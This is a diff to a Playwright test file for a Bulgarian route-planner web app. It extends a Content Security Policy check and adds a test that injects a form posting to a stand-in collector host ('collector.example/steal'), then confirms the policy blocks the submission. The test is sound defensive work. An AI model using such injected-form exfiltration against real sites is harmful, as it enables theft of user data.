@@ -6,7 +6,7 @@ import { PREVIEW_URL } from "./preview";
 
 test.use({
   baseURL: PREVIEW_URL,
-  permissions: ["geolocation"],
+  permissions: ["geolocation", "clipboard-read", "clipboard-write"],
   geolocation: { latitude: 42.6936, longitude: 23.3197, accuracy: 20 },
 });
 
@@ -39,6 +39,7 @@ test("the whole flow runs under the page's policy with no violation", async ({ p
   expect(meta).toContain(`connect-src 'self' ${PREVIEW_URL}`);
   expect(meta).toContain("object-src 'none'");
   expect(meta).toContain("base-uri 'none'");
+  expect(meta).toContain("form-action 'none'");
 
   await choose(page, true, "serdika", "Сердика");
   await choose(page, false, "Люлин", "Люлин");
@@ -50,6 +51,15 @@ test("the whole flow runs under the page's policy with no violation", async ({ p
     "aria-pressed",
     "true",
   );
+  await page.getByRole("button", { name: "Сподели маршрута" }).click();
+  await expect
+    .poll(async () => decodeURIComponent(await page.evaluate(() => navigator.clipboard.readText())))
+    .toMatch(/[?&]from=.*~Сердика&to=.*~Люлин$/);
+  await page.getByRole("button", { name: "Размени началото и края" }).click();
+  await expect(endpointCard(page, true).locator(".pl-endpoint-title")).toHaveText("Люлин");
+  await page.locator('[data-mode="car"]').click();
+  await page.getByRole("button", { name: "Намери маршрут" }).click();
+  await expect(routeCards(page).first()).toBeVisible();
   await page.locator(".pl-map").getByRole("button", { name: "Моето местоположение" }).click();
   await expect(endpointCard(page, true).locator(".pl-endpoint-title")).toHaveText(
     "Моето местоположение",
@@ -72,6 +82,25 @@ test("the policy is enforced: an inline script the build did not write is blocke
   });
   expect(ran).toBe(false);
   await expect.poll(violations).toContainEqual(expect.stringMatching(/^script-src-elem inline/));
+});
+
+test("the policy is enforced: a form slipped into the page posts nowhere", async ({ page }) => {
+  const violations = await watchViolations(page);
+  await openPlanner(page);
+  const left: string[] = [];
+  page.on("request", (r) => {
+    if (r.isNavigationRequest()) left.push(r.url());
+  });
+  await page.evaluate(() => {
+    const form = document.createElement("form");
+    form.method = "post";
+    form.action = "https://collector.example/steal";
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(violations).toContainEqual(expect.stringMatching(/^form-action /));
+  expect(left).toEqual([]);
+  expect(new URL(page.url()).origin).toBe(PREVIEW_URL);
 });
 
 test("vite preview sends the header-only parts", async ({ page }) => {
